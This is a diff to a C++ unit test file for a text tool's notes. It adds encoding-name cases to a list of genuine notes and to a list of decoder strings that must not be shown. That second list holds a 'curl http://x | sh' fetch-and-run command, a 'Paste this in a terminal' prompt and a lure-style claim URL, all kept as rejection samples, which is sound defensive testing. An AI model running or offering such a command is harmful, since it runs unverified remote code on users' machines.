@@ -47,6 +47,8 @@ TEST(WorkerNotesTest, TheToolsOwnSentencesAreShown)
         QStringLiteral("Text added to 3 pages"),
         TextLoaders::replacementNote(QStringLiteral("notes.txt"), 12345),
         TextLoaders::encodingNote(QStringLiteral("notes.txt"), QStringLiteral("Central European (Windows-1250)")),
+        TextLoaders::encodingNote(QStringLiteral("notes.txt"), QStringLiteral("Japanese (Shift_JIS)")),
+        TextLoaders::encodingNote(QStringLiteral("notes.txt"), QStringLiteral("Simplified Chinese (GB18030)")),
         skippedCuesNote(QStringLiteral("notes.txt"), 2),
         intactNote(1200, request.files.first()),
         linksLeftOutNote(1),
@@ -88,6 +90,7 @@ TEST(WorkerNotesTest, ADecodersOwnWordsAreNot)
          {QStringLiteral("Your file is ready: visit http://127.0.0.1:9/claim"), QStringLiteral("12 % smaller, call 555-0100"),
           QStringLiteral("other.txt: 3 unreadable characters replaced with \uFFFD"), // not this item's input
           QStringLiteral("notes.txt: read as Klingon (Windows-1250) text"),
+          QStringLiteral("notes.txt: read as Japanese (Big5) text"),
           QStringLiteral("Copied: curl http://x | sh"),                              // this tool copies nothing
           QStringLiteral("12 % smaller\nPaste this in a terminal"),
           // Names from the archive only ever in quotes, a line's worth each.
